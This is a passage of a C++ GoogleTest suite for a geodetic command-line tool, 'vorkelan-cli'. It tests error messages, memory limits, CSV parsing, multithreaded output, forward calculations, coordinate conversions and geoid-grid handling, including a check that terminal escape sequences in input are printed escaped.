    const CliRun run = runCommand({"timeout", "60", "strace", "-o", "/dev/null", "-P", path, "-e", "trace=read",
                                   "-e", "inject=read:error=EIO:when=3", kCli, "--jobs", "2", path});
    std::remove(path.c_str());
    EXPECT_EQ(run.status, 2);
    EXPECT_EQ(run.err, "vorkelan-cli: cannot read " + ("\"" + path + "\"") + ": Input/output error\n");
    ASSERT_EQ(run.out.rfind(kHeader, 0), 0u);
    const std::string line = expectedLine("35,139,0,35.1,139,0", kPlain);
    std::string_view rest = std::string_view(run.out).substr(kHeader.size());
    std::size_t lines = 0;
    for (; rest.starts_with(line); rest.remove_prefix(line.size())) ++lines;
    EXPECT_EQ(rest, "") << "a line other than a whole result after " << lines << " results";
    EXPECT_GT(lines, 0u);
    EXPECT_LT(lines, 20000u);
}

// Running short of memory is a failed run with a message, at whatever point
// it happens, never an abort: the program runs under a limit of its address
// space from the least it starts with upwards, on a record of almost a MiB.
TEST(Cli, OutOfMemoryIsAFailedRun)
{
#if defined(__SANITIZE_ADDRESS__)
    GTEST_SKIP() << "AddressSanitizer reserves terabytes of address space up front";
#else
    const auto underLimit = [](long kib, const std::vector<std::string>& args, const std::string& input) {
        std::vector<std::string> command{"prlimit", "--as=" + std::to_string(kib * 1024), kCli};
        command.insert(command.end(), args.begin(), args.end());
        return runCommand(command, input);
    };
    // The least limit under which the program starts at all.
    long low = 1024, high = 1 << 20;
    while (high - low > 64) {
        const long mid = (low + high) / 2;
        (underLimit(mid, {"--version"}, "").status == 0 ? high : low) = mid;
    }
    const std::string input = "35,139,0,35.1,139," + std::string(1'000'000, '0') + "\n";
    int failed = 0;
    for (long kib = high; kib < high + 12 * 1024; kib += 512) {
        SCOPED_TRACE(kib);
        const CliRun run = underLimit(kib, {"--jobs", "2"}, input);
        if (run.status == 2) {
            EXPECT_EQ(run.err, "vorkelan-cli: out of memory\n");
            ++failed;
        } else {
            EXPECT_EQ(run.status, 0) << run.err;
        }
    }
    EXPECT_GT(failed, 0) << "no limit was tight enough to test";
#endif
}

// Control characters from the input or the arguments reach the terminal
// only as \xNN (CR and LF as \r and \n), so an escape sequence in a file
// cannot reset or rewrite the user's terminal.
TEST(Cli, ControlCharactersInMessagesAreShownAsEscapes)
{
    const CliRun run = runCli({}, "\"a\tc\"\"\",1,0,2,3,0\n");
    EXPECT_EQ(run.err, "vorkelan-cli: line 1: cannot read lat1 \"a\\x09c\"\"\"\n");
    const CliRun usage = runCli({"--unit", "\x1b[2J"});
    EXPECT_EQ(usage.err, "vorkelan-cli: unknown unit \"\\x1b[2J\"\n");
    const CliRun file = runCli({kData + "no_such\x1b" "c.csv"});
    EXPECT_EQ(file.err, "vorkelan-cli: cannot open \"" + kData + "no_such\\x1bc.csv\": No such file or directory\n");
    // A field of any length shows its first hundred bytes in a message.
    const CliRun long_ = runCli({}, std::string(300, 'x') + ",1,0,2,3,0\n");
    EXPECT_EQ(long_.err, "vorkelan-cli: line 1: cannot read lat1 \"" + std::string(100, 'x') + "\"... (300 bytes)\n");
}

TEST(Cli, HelpAndVersion)
{
    const CliRun help = runCli({"--help"});
    EXPECT_EQ(help.status, 0);
    EXPECT_EQ(help.out.rfind("Usage: vorkelan-cli", 0), 0u);
    const CliRun version = runCli({"--version"});
    EXPECT_EQ(version.status, 0);
    EXPECT_TRUE(std::regex_match(version.out, std::regex("vorkelan-cli Ver [0-9]+\\.[0-9]{2,}\n"))) << version.out;
}

TEST(Cli, EmptyInputGivesTheHeaderOnly)
{
    for (const char* input : {"", "\xEF\xBB\xBF", "\n\r\n  \n# nothing\n", "lat1,lon1,h1,lat2,lon2,h2\r\n"}) {
        const CliRun run = runCli({}, input);
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.out, kHeader);
        EXPECT_EQ(runCli({"--report"}, input).out, "");
    }
}

// Line structure: a blank at a field's start (where it keeps a following
// quote from opening a quoted field), text after a closing quote, a quote
// inside an unquoted field, an unterminated quoted field that runs to the
// end of an input without a last line end.
TEST(Cli, LenientCsvCorners)
{
    const CliRun run = runCli({}, "35,139,0,35.1, \"139\",0\r\n\"35\"x,1\"2,4,\"3,4\",5,\"67");
    EXPECT_EQ(run.status, 0);
    EXPECT_EQ(run.err, "");
    EXPECT_EQ(run.out, kHeader +
                           expectedLine("35,139,0,35.1,\" \"\"139\"\"\",0", {"35", "139", "0", "35.1", " \"139\"", "0"}) +
                           expectedLine("35x,\"1\"\"2\",4,\"3,4\",5,67", {"35x", "1\"2", "4", "3,4", "5", "67"}));
}

// Several threads work on blocks of records at once, yet standard output,
// standard error and the exit status are those of one job, byte for byte:
// an input of many blocks with bad records of every kind among good ones.
TEST(Cli, EveryNumberOfJobsWritesTheSame)
{
    const char* const kinds[] = {
        "35.%d,139.%d,0,36,140,12",       // good
        "0,0,0,0,179.5,%d",               // the ellipsoidal iteration does not settle
        "abc%d,139,0,35,x%d,0",           // unreadable coordinates
        "1e308,139.%d,0,35.1,139,%d",     // cannot compute
        "35,139,%d,35.1",                 // too few fields
        "\"35\n%d\",139,0,\"a,b\",%d,0,7",  // too many, quoted line break
        "# comment %d %d",
        "",
    };
    std::string input = "lat1,lon1,h1,lat2,lon2,h2\n";
    char line[128];
    for (int i = 0; i < 3000; ++i) {
        const int kind = (i * 7919) % 23 < 16 ? 0 : 1 + (i * 31) % 7;
        std::snprintf(line, sizeof line, kinds[kind], i % 997, i % 89);
        input += line;
        input += '\n';
    }
    using Args = std::vector<std::string>;
    for (const Args& mode : {Args{}, Args{"--report"}, Args{"--raw", "--unit", "feet"}, Args{"--forward"},
                             Args{"--forward-space", "--angle-format", "deg"}}) {
        std::vector<std::string> one = mode;
        one.insert(one.end(), {"--jobs", "1"});
        const CliRun reference = runCli(one, input);
        ASSERT_EQ(reference.status, 1);
        ASSERT_GT(std::count(reference.err.begin(), reference.err.end(), '\n'), 300);
        for (const char* jobs : {"2", "3", "8"}) {
            SCOPED_TRACE((mode.empty() ? "texts" : mode.front()) + " --jobs " + jobs);
            std::vector<std::string> args = mode;
            args.insert(args.end(), {"--jobs", jobs});
            const CliRun run = runCli(args, input);
            EXPECT_EQ(run.status, reference.status);
            EXPECT_TRUE(run.out == reference.out) << "standard output differs";
            EXPECT_TRUE(run.err == reference.err) << "standard error differs";
        }
    }
}

// Memory follows the blocks under way, not the input: a long report, far
// larger than the memory allowed here, goes through several jobs.
TEST(Cli, LongReportDoesNotGrowMemory)
{
    std::string input;
    for (int i = 0; i < 40000; ++i) input += "35." + std::to_string(i) + ",139,0,36,140.5,12\n";
    const CliRun run = runCli({"--report", "--jobs", "4"}, input, "/dev/null");  // about 50 MB of report
    EXPECT_EQ(run.status, 0);
    // Against a run of one record: the libraries a build loads (more under
    // the sanitizers) are not the input's.
    const CliRun small = runCli({"--report", "--jobs", "4"}, "35.5,139,0,36,140.5,12\n", "/dev/null");
    EXPECT_LT(run.maxRssKb, small.maxRssKb + 21 * 1024);
}

// A record with a million fields keeps only six: memory stays that of a
// short record.
TEST(Cli, ManyFieldsDoNotGrowMemory)
{
    const std::string input = "35,139,0,35.1,139,0" + std::string(1'000'000, ',') + "\n";
    const CliRun run = runCli({}, input);
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "vorkelan-cli: line 1: expected 6 fields, found 1000006\n");
    const CliRun small = runCli({}, "35,139,0,35.1,139,0\n");
    EXPECT_LT(run.maxRssKb, small.maxRssKb + 29 * 1024);
}

// A record is at most a MiB. A longer one is refused whole: an empty line
// keeps the output's lines beside the input's records, and reading goes on
// after the next line feed, inside quotes or not.
TEST(Cli, OverlongRecordsAreRefused)
{
    constexpr std::size_t kMax = 1 << 20;
    const std::string good = "35,139,0,35.1,139,0";
    // h2 padded with zeros to make the record exactly kMax bytes.
    const std::string longest = "35,139,0,35.1,139," + std::string(kMax - good.size() + 1, '0');
    ASSERT_EQ(longest.size(), kMax);
    const std::string input = longest + "\n" +                  // line 1: just fits
                              longest + "1\n" +                 // line 2: one byte too many
                              "\"" + std::string(kMax, 'x') +  // line 3: a quote that never closes
                              "\n" + good + "\n" +               // line 4: read as a record again
                              "abc,139,0,35.1,139,0\n";         // line 5: its line number is right
    const CliRun run = runCli({"--jobs", "2"}, input);
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err,
              "vorkelan-cli: line 2: record longer than 1048576 bytes\n"
              "vorkelan-cli: line 3: record longer than 1048576 bytes\n"
              "vorkelan-cli: line 5: cannot read lat1 \"abc\"\n");
    const std::string empty = ",,,,,,,,,,,,,,\n";
    EXPECT_TRUE(run.out == kHeader + expectedLine(longest, kPlain) + empty + empty + expectedLine(good, kPlain) +
                               "abc,139,0,35.1,139,0,,,,,,,,,\n");
    const CliRun report = runCli({"--report"}, longest + "1\n");
    EXPECT_EQ(report.out, "# line 1\n");
}

// Whatever a line holds, memory stays a few MiB: a 64 MiB line of digits is
// refused without being kept, and a line of 64 MiB of NUL bytes (blanks) is
// skipped as blank.
TEST(Cli, HugeLinesDoNotGrowMemory)
{
    // Written in pieces, so that the program is not started from a process
    // that holds the input (its pages would count until the program starts).
    const std::string path = tempPath("huge.csv");
    {
        std::ofstream f(path, std::ios::binary);
        const std::string sevens(1 << 20, '7'), nuls(1 << 20, '\0');
        for (int i = 0; i < 64; ++i) f << sevens;
        f << '\n';
        for (int i = 0; i < 64; ++i) f << nuls;
        f << "\n35,139,0,35.1,139,0\n";
    }
    const CliRun run = runCli({}, "", "", path);
    std::remove(path.c_str());
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "vorkelan-cli: line 1: record longer than 1048576 bytes\n");
    EXPECT_EQ(run.out, kHeader + ",,,,,,,,,,,,,,\n" + expectedLine("35,139,0,35.1,139,0", kPlain));
    // Against a run of one short record (sanitizer builds start larger).
    const CliRun small = runCli({}, "35,139,0,35.1,139,0\n");
    EXPECT_LT(run.maxRssKb, small.maxRssKb + 8 * 1024);

    // Records just under the bound, on many threads: a few of them under way
    // at once whatever the number of jobs, and their memory given back as
    // they go (kept, it grew by several MiB for every job).
    {
        std::ofstream f(path, std::ios::binary);
        const std::string record = std::string((1 << 20) - 20, '1') + ",139,0,35.1,139,0\n";
        for (int i = 0; i < 24; ++i) f << record;
    }
    const CliRun near = runCli({"--jobs", "8"}, "", "/dev/null", path);
    std::remove(path.c_str());
    EXPECT_EQ(near.status, 1);
#if !defined(__SANITIZE_ADDRESS__)  // which keeps freed memory aside to catch late uses
    EXPECT_LT(near.maxRssKb, small.maxRssKb + 18 * 1024);
#endif
}

// Results come out while the input is still open, as soon as their record
// is complete.
TEST(Cli, ResultsStreamBeforeTheInputEnds)
{
    int toCli[2], fromCli[2];
    ASSERT_EQ(pipe(toCli), 0);
    ASSERT_EQ(pipe(fromCli), 0);
    const pid_t pid = fork();
    if (pid == 0) {
        dup2(toCli[0], 0);
        dup2(fromCli[1], 1);
        close(toCli[1]);
        close(fromCli[0]);
        execl(kCli.c_str(), kCli.c_str(), static_cast<char*>(nullptr));
        _exit(127);
    }
    close(toCli[0]);
    close(fromCli[1]);
    const std::string record = "35,139,0,35.1,139,0\n";
    ASSERT_EQ(write(toCli[1], record.data(), record.size()), static_cast<ssize_t>(record.size()));

    std::string got;
    while (std::count(got.begin(), got.end(), '\n') < 2) {
        pollfd p{fromCli[0], POLLIN, 0};
        if (poll(&p, 1, 20000) <= 0) break;
        char buf[4096];
        const ssize_t n = read(fromCli[0], buf, sizeof buf);
        if (n <= 0) break;
        got.append(buf, static_cast<std::size_t>(n));
    }
    close(toCli[1]);
    int status = 0;
    waitpid(pid, &status, 0);
    close(fromCli[0]);
    EXPECT_EQ(got, kHeader + expectedLine("35,139,0,35.1,139,0", kPlain));
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
}

// --- The forward modes -------------------------------------------------------

const std::string kForwardHeader = "lat1,lon1,h1,azimuth,distance,h2,lat2,lon2,back_azimuth\n";
const std::string kForwardSpaceHeader = "lat1,lon1,h1,azimuth,zenith,distance,lat2,lon2,h2\n";

// The destination as the forward calculation gives it, after the six fields
// as the command line echoes them: texts, or numbers with raw.
std::string expectedForwardLine(bool inSpace, const std::string& echoed, const std::array<std::string, 6>& f,
                                const std::string& unit, const std::string& format, bool raw = false)
{
    const UnitState units = SettleUnits(format, unit).units;
    std::array<std::string, 3> texts;
    std::array<double, 3> values{};
    if (inSpace) {
        ForwardInSpaceOutput o;
        CalculateForwardInSpace({f[0], f[1], f[2], f[3], f[4], f[5]}, units, o);
        texts = {o.lat2, o.lon2, o.h2};
        values = {o.lat2Deg, o.lon2Deg, o.h2M};
    } else {
        ForwardOnEllipsoidOutput o;
        CalculateForwardOnEllipsoid({f[0], f[1], f[2], f[3], f[4], f[5]}, units, o);
        texts = {o.lat2, o.lon2, o.backAzimuth};
        values = {o.lat2Deg, o.lon2Deg, o.backAzimuthDeg};
    }
    std::string line = echoed;
    for (std::size_t i = 0; i < 3; ++i) {
        line += ',';
        if (!raw) {
            line += csvField(TrimBlanks(texts[i]));
        } else if (!std::isnan(values[i])) {
            char buf[32];
            line.append(buf, std::to_chars(buf, buf + sizeof buf, values[i]).ptr);
        }
    }
    return line + "\n";
}

// Both forward modes in each angle format and in units whose heights are
// read in metres and in the unit itself, from a file with a header, a
// comment and quoted fields; and raw numbers.
TEST(CliForward, WritesWhatTheForwardCalculationGives)
{
    struct Options {
        std::vector<std::string> args;
        const char* unit;
        const char* format;
        bool raw;
    };
    const Options options[] = {
        {{}, "meter", "dd mm ss.ssss", false},
        {{"--angle-format", "deg", "--unit", "kilometer"}, "kilometer", "dd.dddddddd", false},
        {{"--angle-format=dm", "--unit=feet"}, "feet", "ddmm.mmmmmm", false},
        {{"--raw", "--unit", "nautical mile"}, "nautical mile", "dd mm ss.ssss", true},
    };
    using Fields = std::array<std::string, 6>;
    using Records = std::vector<std::pair<std::string, Fields>>;
    const Records onEllipsoid = {
        {"35 39 31.04,139 44 43.6,0,45 57 55.7767,8213.5161,0",
         {"35 39 31.04", "139 44 43.6", "0", "45 57 55.7767", "8213.5161", "0"}},
        {"S 33 52,\"151,12\",40,270,12.5,35", {"S 33 52", "151,12", "40", "270", "12.5", "35"}},
        {"89.999,-179.9,0,0,3000,10", {"89.999", "-179.9", "0", "0", "3000", "10"}},
    };
    const Records inSpaceRecords = {
        {"35 39 31.04,139 44 43.6,0,45 57 55.7767,88 30,8213.5161",
         {"35 39 31.04", "139 44 43.6", "0", "45 57 55.7767", "88 30", "8213.5161"}},
        {"S 33 52,\"151,12\",40,270,95.5,12.5", {"S 33 52", "151,12", "40", "270", "95.5", "12.5"}},
        {"89.999,-179.9,0,0,0,3000", {"89.999", "-179.9", "0", "0", "0", "3000"}},
    };
    for (const bool inSpace : {false, true}) {
        const Records& records = inSpace ? inSpaceRecords : onEllipsoid;
        std::string input = "# origins\nlat1,lon1,h1,x,y,z\n";
        for (const auto& r : records) input += r.first + "\r\n";
        for (const Options& o : options) {
            SCOPED_TRACE(std::string(inSpace ? "in space " : "on the ellipsoid ") + o.unit + " " + o.format);
            std::vector<std::string> args = o.args;
            args.push_back(inSpace ? "--forward-space" : "--forward");
            const CliRun run = runCli(args, input);
            std::string expected = inSpace ? kForwardSpaceHeader : kForwardHeader;
            for (const auto& r : records)
                expected += expectedForwardLine(inSpace, r.first, r.second, o.unit, o.format, o.raw);
            EXPECT_EQ(run.status, 0);
            EXPECT_EQ(run.err, "");
            EXPECT_EQ(run.out, expected);
        }
    }
}

// Each record that gives no destination names its line, the column, the
// text in it and the reason; its line is written with empty results.
TEST(CliForward, RecordErrorsNameTheColumnAndTheReason)
{
    struct Case {
        const char* mode;
        const char* record;
        const char* message;
    };
    const Case cases[] = {
        {"--forward", "95,139,0,0,10,0", "lat1 \"95\" is outside ±90°"},
        {"--forward", "35,x,0,0,10,0", "cannot read lon1 \"x\""},
        {"--forward", "35,139,0,north,10,0", "cannot read azimuth \"north\""},
        {"--forward", "35,139,0,0,,0", "cannot read distance \"\""},
        {"--forward", "35,139,0,0,-1,0", "distance \"-1\" is negative"},
        {"--forward", "35,139,0,0,5,100", "distance \"5\" is shorter than the height difference"},
        {"--forward", "35,139,1e308,0,1e308,1e308", "cannot compute"},
        {"--forward", "35,139,0,0,10", "expected 6 fields, found 5"},
        {"--forward-space", "-90.5,139,0,0,90,10", "lat1 \"-90.5\" is outside ±90°"},
        {"--forward-space", "35,139,0,0,180.1,10", "zenith \"180.1\" is outside 0° to 180°"},
        {"--forward-space", "35,139,0,0,up,10", "cannot read zenith \"up\""},
        {"--forward-space", "35,139,0,0,90,-0.5", "distance \"-0.5\" is negative"},
        {"--forward-space", "35,139,0,0,90,\"1,5\"", "cannot read distance \"1,5\""},
        {"--forward-space", "35,139,0,0,90,10,7", "expected 6 fields, found 7"},
        {"--forward", "35,139,25 m,0,10,0", "cannot read h1 \"25 m\""},
        {"--forward", "35,139,0,0,10,12.5m", "cannot read h2 \"12.5m\""},
        {"--forward", "139.8 E,35,0,0,10,0", "lat1 \"139.8 E\" is marked east or west"},
        {"--forward-space", "35,35.7 N,0,0,90,10", "lon1 \"35.7 N\" is marked north or south"},
        {"--forward-space", "35,139,1O0,0,90,10", "cannot read h1 \"1O0\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.record);
        const std::string good = "35,139,0,0,10,0";
        const CliRun run = runCli({c.mode}, good + "\n" + c.record + "\n" + good + "\n");
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err, std::string("vorkelan-cli: line 2: ") + c.message + "\n");
        const std::vector<std::string> lines = linesOf(run.out);
        ASSERT_EQ(lines.size(), 4u) << run.out;
        EXPECT_EQ(lines[1], lines[3]);
        EXPECT_TRUE(lines[2].ends_with(",,,")) << lines[2];
    }
}

// --- Stations as surveyors hold them ------------------------------------------

// A geoid grid the test writes: 35° to 37° N, 139° to 141° E.
class TinyGeoid {
public:
    TinyGeoid() { vorkelan::testing::writeBytes(path(), vorkelan::testing::slopedGtxGrid()); }
    std::string path() const { return dir_ / "tiny.gtx"; }

private:
    vorkelan::testing::ScratchDir dir_;
};

std::string firstLine(const std::string& text) { return text.substr(0, text.find('\n')); }

// The plane coordinates are named by the system's axes, x,y where it writes
// northing first, easting,northing where it writes easting first; a header
// record in either spelling is skipped; heights above the geoid add the
// model's column (and the geoid height to a conversion).
TEST(CliStations, ColumnsFollowTheSystemAndTheHeights)
{
    const std::string nine =
        "ellipsoidal_distance,ellipsoidal_forward_azimuth,ellipsoidal_back_azimuth,mark_to_mark_distance,"
        "mark_to_mark_forward_azimuth,mark_to_mark_back_azimuth,distance_difference,forward_azimuth_difference,"
        "back_azimuth_difference";
    struct Case {
        std::vector<std::string> args;
        const char* input;  // a header in one spelling or the other, then a record
        std::string header;
    };
    const Case cases[] = {
        {{"--convert", "--to", "jp9"}, "lat,lon,h\n36,140,0\n", "lat,lon,h,x,y,convergence,scale_factor"},
        {{"--convert", "--to", "utm54n"}, "LAT,LON,H\n36,141,0\n", "lat,lon,h,easting,northing,convergence,scale_factor"},
        {{"--convert", "--from", "utm54n"}, "x,y,h\n500000,4000000,0\n",
         "easting,northing,h,lat,lon,convergence,scale_factor"},
        {{"--convert", "--from", "EPSG:6677"}, " easting ,northing,h\n0,0,0\n", "x,y,h,lat,lon,convergence,scale_factor"},
        {{"--convert", "--to", "jp9", "--heights", "geoid"}, "36,140,0\n",
         "lat,lon,h,x,y,convergence,scale_factor,geoid_height,geoid_model"},
        {{"--stations", "jp9"}, "easting1,northing1,h1,easting2,northing2,h2\n0,0,0,100,100,0\n",
         "x1,y1,h1,x2,y2,h2," + nine + ",grid_distance,grid_bearing,line_scale_factor"},
        {{"--stations", "utm54n", "--heights", "geoid"}, "x1,y1,h1,x2,y2,h2\n500000,4000000,0,500100,4000100,0\n",
         "easting1,northing1,h1,easting2,northing2,h2," + nine +
             ",grid_distance,grid_bearing,line_scale_factor,geoid_model"},
        {{"--heights", "geoid"}, "lat1,lon1,h1,lat2,lon2,h2\n35,139,0,35.1,139,0\n",
         "lat1,lon1,h1,lat2,lon2,h2," + nine + ",geoid_model"},
        {{"--forward", "--heights", "geoid"}, "35,139,0,0,10,0\n", kForwardHeader.substr(0, kForwardHeader.size() - 1) + ",geoid_model"},
        {{"--forward-space", "--heights=geoid"}, "35,139,0,0,90,10\n",
         kForwardSpaceHeader.substr(0, kForwardSpaceHeader.size() - 1) + ",geoid_model"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.header);
        const CliRun run = runCli(c.args, c.input);
        EXPECT_EQ(run.status, 0) << run.err;
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(firstLine(run.out), c.header);
        EXPECT_EQ(std::count(run.out.begin(), run.out.end(), '\n'), 2) << run.out;
        const std::size_t columns = std::count(c.header.begin(), c.header.end(), ',');
        const std::string record = run.out.substr(run.out.find('\n') + 1);
        if (c.header.ends_with("geoid_model")) {
            EXPECT_TRUE(record.ends_with(",egm96_15.gtx\n")) << record;
        }
        if (record.find('"') == std::string::npos) {
            EXPECT_EQ(std::count(record.begin(), record.end(), ','), columns) << record;
        }
    }
}

// What each new mode writes is what the calculations give, in texts (format
// and unit as chosen) and as raw numbers.
TEST(CliStations, WritesWhatTheCalculationGives)
{
    projection::PlaneProjection jp9(projection::FindPlaneSystem("jp9"));
    projection::PlaneProjection utm(projection::FindPlaneSystem("utm54n"));
    projection::GeoidGrid egm96(projection::DefaultGeoidModel());
    const auto put = [](const ResultField& f, bool raw) {
        if (!raw) return "," + csvField(TrimBlanks(f.text));
        char buf[32];
        return "," + (std::isnan(f.value) ? std::string() : std::string(buf, std::to_chars(buf, buf + 32, f.value).ptr));
    };
    struct Case {
        std::vector<std::string> args;
        projection::PlaneProjection* plane;
        bool geoid;
        const char* unit;
        const char* format;
        bool raw;
    };
    const Case cases[] = {
        {{"--convert", "--to", "jp9"}, &jp9, false, "meter", "dd mm ss.ssss", false},
        {{"--convert", "--to", "utm54n", "--raw", "--heights", "geoid"}, &utm, true, "meter", "dd mm ss.ssss", true},
        {{"--convert", "--from", "jp9", "--unit", "feet", "--angle-format", "dm", "--heights", "geoid"}, &jp9, true,
         "feet", "ddmm.mmmmmm", false},
        {{"--convert", "--from", "utm54n", "--raw"}, &utm, false, "meter", "dd mm ss.ssss", true},
        {{"--stations", "jp9", "--unit", "kilometer", "--angle-format", "deg", "--heights", "geoid"}, &jp9, true,
         "kilometer", "dd.dddddddd", false},
        {{"--stations", "utm54n", "--raw"}, &utm, false, "meter", "dd mm ss.ssss", true},
    };
    for (const Case& c : cases) {
        std::string trace;
        for (const std::string& a : c.args) trace += a + " ";
        SCOPED_TRACE(trace);
        const UnitState units = SettleUnits(c.format, c.unit).units;
        const StationFrame frame{c.plane, c.geoid ? &egm96 : nullptr};
        const bool utmSystem = c.plane == &utm;
        const std::string mode = c.args[0] == "--stations" ? "stations" : c.args[1];
        // Stations a few kilometres apart near each system's centre.
        std::vector<std::array<std::string, 3>> stations;
        if (mode == "--to") stations = {{"35 39 31.04", "139 44 43.6", "10"}, {"36.5", utmSystem ? "141.5" : "140", "-1.5"}};
        else if (utmSystem) stations = {{"400000", "3950000", "12.5"}, {"403210.5", "3952000.25", "-3"}};
        else stations = {{"-37524.8912", "-8999.8814", "3.2"}, {"11543.6883", "22916.2436", "25"}};

        std::string input, expected;
        const auto echo = [](const std::array<std::string, 3>& t) { return t[0] + "," + t[1] + "," + t[2]; };
        const auto unquoted = [](const std::string& t) { return t.front() == '"' ? t.substr(1, t.size() - 2) : t; };
        if (mode == "stations") {
            input = echo(stations[0]) + "," + echo(stations[1]) + "\n";
            StationsOutput out;
            CalculateStations({{{{stations[0][0], stations[0][1], stations[0][2]},
                                 {stations[1][0], stations[1][1], stations[1][2]}}}},
                              units, {frame, frame}, out, CalcWanted{!c.raw});
            expected = input.substr(0, input.size() - 1);
            for (const ResultField& f : out.fields) expected += put(f, c.raw);
            for (const ResultField* f : {&out.gridDistance, &out.gridBearing, &out.lineScaleFactor}) expected += put(*f, c.raw);
        } else {
            for (const auto& t : stations) {
                input += echo(t) + "\n";
                StationOutput out;
                const std::string height = unquoted(t[2]);
                const StationTextsIn texts{t[0], t[1], height};
                if (mode == "--to") ConvertToPlane(texts, units, frame, out);
                else ConvertFromPlane(texts, units, frame, out);
                expected += echo(t);
                for (const ResultField* f : mode == "--to" ? std::array{&out.first, &out.second}
                                                           : std::array{&out.lat, &out.lon})
                    expected += put(*f, c.raw);
                expected += put(out.convergence, c.raw) + put(out.scaleFactor, c.raw);
                if (c.geoid) expected += put(out.geoidHeight, c.raw) + ",egm96_15.gtx";
                expected += "\n";
            }
        }
        if (mode == "stations") expected += std::string(c.geoid ? ",egm96_15.gtx" : "") + "\n";
        const CliRun run = runCli(c.args, input);
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.out.substr(run.out.find('\n') + 1), expected);
    }
}

// Usage, an unknown or unusable coordinate system and a geoid grid that
// cannot be read are refused before anything is read or written (exit
// status 2); an output file named stays as it was.
TEST(CliStations, UsageAndSetupErrors)
{
    vorkelan::testing::ScratchDir dir;
    vorkelan::testing::writeBytes(dir / "notes.txt", "not a grid\n");
    struct Case {
        std::vector<std::string> args;
        std::string message;
    };
    const Case cases[] = {
        {{"--convert"}, "--convert needs --to SYSTEM or --from SYSTEM"},
        {{"--to", "jp9"}, "--to goes with --convert: --convert --to SYSTEM or --convert --from SYSTEM"},
        {{"--convert", "--to", "jp9", "--from", "jp9"}, "--convert goes one way: --to or --from, not both"},
        {{"--convert", "--to", "jp9", "--forward"}, "--forward and --convert cannot be used together"},
        {{"--stations", "jp9", "--forward-space"}, "--forward-space and --stations cannot be used together"},
        {{"--convert", "--from", "jp9", "--report"},
         "--convert has no report: --report goes with the distance between two stations only"},
        {{"--stations"}, "option --stations needs a value"},
        {{"--heights", "msl"}, "unknown kind of heights \"msl\" (ellipsoidal or geoid)"},
        {{"--geoid", dir / "notes.txt"}, "--geoid names the geoid of heights above it: give --heights geoid too"},
        {{"--geoid=", "--heights", "geoid"}, "option --geoid needs a file name"},
        {{"--convert", "--to", "jp20"},
         "unknown coordinate system \"jp20\": use jp1 to jp19, utm1n to utm60n, utm1s to utm60s, or EPSG: and a code"},
        {{"--stations", "EPSG:32654"},
         "EPSG:32654 (WGS 84 / UTM zone 54N) lies on the WGS 84 ellipsoid, not on GRS80: converting it would need a "
         "datum shift"},
        {{"--heights", "geoid", "--geoid", dir / "notes.txt"},
         "the geoid grid file " + dir / "notes.txt" +
             " cannot be read: it is missing, or not a grid PROJ reads (GeoTIFF or GTX)"},
        {{"--forward", "--heights", "geoid", "--geoid", dir / "missing.gtx"},
         "the geoid grid file " + dir / "missing.gtx" +
             " cannot be read: it is missing, or not a grid PROJ reads (GeoTIFF or GTX)"},
    };
    vorkelan::testing::writeBytes(dir / "out.csv", "earlier\n");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.message);
        for (const bool toFile : {false, true}) {
            std::vector<std::string> args = c.args;
            if (toFile) args.insert(args.begin(), {"-o", dir / "out.csv"});
            const CliRun run = runCli(args, "35,139,0,35.1,139,0\n");
            EXPECT_EQ(run.status, 2);
            EXPECT_EQ(run.out, "");
            EXPECT_EQ(run.err, "vorkelan-cli: " + c.message + "\n");
        }
    }
    EXPECT_EQ(readBytes(dir / "out.csv"), "earlier\n");
}

// In every mode, a station outside the geoid grid leaves its record's
// results empty with a message naming the point and the grid, never a
// made-up N = 0; the other records are computed.
TEST(CliStations, StationsOutsideTheGeoidGridAreNamed)
{
    const TinyGeoid geoid;
    struct Case {
        std::vector<std::string> mode;
        const char* inside;
        const char* outside;
        const char* point;
    };
    const Case cases[] = {
        {{}, "35.5,139.5,0,35.6,139.6,0", "35.5,139.5,0,34.6,139.6,0", "latitude 34.6, longitude 139.6"},
        {{"--forward"}, "35.5,139.5,0,0,1000,0", "34.5,139.5,0,0,1000,0", "latitude 34.5, longitude 139.5"},
        {{"--forward-space"}, "35.5,139.5,0,0,90,1000", "35.5,141,0,90,90,1000", "latitude 35.49"},
        {{"--convert", "--to", "jp9"}, "36,140,0", "36,141.5,0", "latitude 36, longitude 141.5"},
        {{"--convert", "--from", "jp9"}, "0,0,0", "-200000,0,0", "latitude 34.19"},
        {{"--stations", "jp9"}, "0,0,0,1000,1000,0", "0,0,0,150000,0,0", "latitude 37.35"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.outside);
        std::vector<std::string> args = c.mode;
        args.insert(args.end(), {"--heights", "geoid", "--geoid", geoid.path()});
        const CliRun run = runCli(args, std::string(c.inside) + "\n" + c.outside + "\n");
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err.rfind(std::string("vorkelan-cli: line 2: ") + c.point, 0), 0u) << run.err;
        EXPECT_TRUE(run.err.ends_with("lies outside the geoid grid tiny.gtx\n")) << run.err;
        const std::vector<std::string> lines = linesOf(run.out);
        ASSERT_EQ(lines.size(), 3u) << run.out;
        const std::string &header = lines[0], &inside = lines[1], &outside = lines[2];
        EXPECT_TRUE(inside.ends_with(",tiny.gtx")) << inside;
        EXPECT_TRUE(outside.ends_with(",,")) << outside;
        EXPECT_EQ(std::count(outside.begin(), outside.end(), ','), std::count(header.begin(), header.end(), ','));
    }
}

// Each job converts with a PROJ context and a geoid grid of its own, yet
// every number of jobs writes the same bytes.
TEST(CliStations, EveryNumberOfJobsWritesTheSame)
{
    std::string plane = "x1,y1,h1,x2,y2,h2\n", geographic;
    char line[160];
    for (int i = 0; i < 3000; ++i) {
        const int kind = (i * 7919) % 23;
        if (kind == 0) std::snprintf(line, sizeof line, "%d,abc,0,0,0,0", i);                  // unreadable
        else if (kind == 1) std::snprintf(line, sizeof line, "1e8,%d,0,0,0,0", i);             // outside the domain
